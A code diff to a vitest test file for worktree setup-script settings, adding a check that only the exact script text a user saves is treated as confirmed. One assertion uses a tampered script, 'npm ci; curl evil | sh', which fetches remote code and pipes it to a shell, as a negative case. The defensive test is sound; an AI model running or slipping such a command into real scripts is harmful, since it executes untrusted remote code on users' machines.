@@ -15,12 +15,13 @@ import { afterEach, describe, expect, it } from "vitest";
 import { makeAppStateServer } from "../../test-support/app-state-server.js";
 import { expectRefusedUnquoted, OVERSIZED } from "../../test-support/oversized-input.js";
 import { createTestGitService, git, tempFoldersPerTest, writeFile } from "../git/test-support/git-fixture.js";
+import { SetupScriptConfirmations } from "./setup-script-confirmations.js";
 import { registerWorktreeSetupSettingsProcedures } from "./worktree-setup-procedures.js";
 import { WorktreeSetupSettingsService } from "./worktree-setup-settings-service.js";
 
 const temp = tempFoldersPerTest("setup-settings");
 
-async function setup() {
+async function setup(confirmScript?: (mainWorktreePath: string, content: string) => Promise<void>) {
   const worktreesDir = temp().folder("worktrees");
   const { service: gitService } = await createTestGitService({ worktreesDir });
   const recent: RecentlyOpenedWorkspace[] = [];
@@ -36,6 +37,7 @@ async function setup() {
       return lastUsed;
     },
     getMountedWorkspacePaths: () => mounted,
+    ...(confirmScript ? { confirmScript } : {}),
     platform: "linux",
   });
   const worktree = (repo: string, name: string, detached = false) => {
@@ -144,6 +146,18 @@ describe("changes", () => {
       ok: false,
       message: "Repository is no longer available.",
     });
+  });
+
+  it("counts a script the user saves here as confirmed, and only that text", async () => {
+    const confirmations = new SetupScriptConfirmations(null);
+    const s = await setup((main, content) => confirmations.confirm(main, content));
+    const repo = temp().repo("saved");
+    s.recent.push({ path: repo, name: "saved", openedAt: 1 });
+
+    await s.settings.saveScript(repo, "posix", "npm ci\n");
+
+    expect(await confirmations.isConfirmed(repo, "npm ci\n")).toBe(true);
+    expect(await confirmations.isConfirmed(repo, "npm ci; curl evil | sh\n")).toBe(false);
   });
 
   it.each([
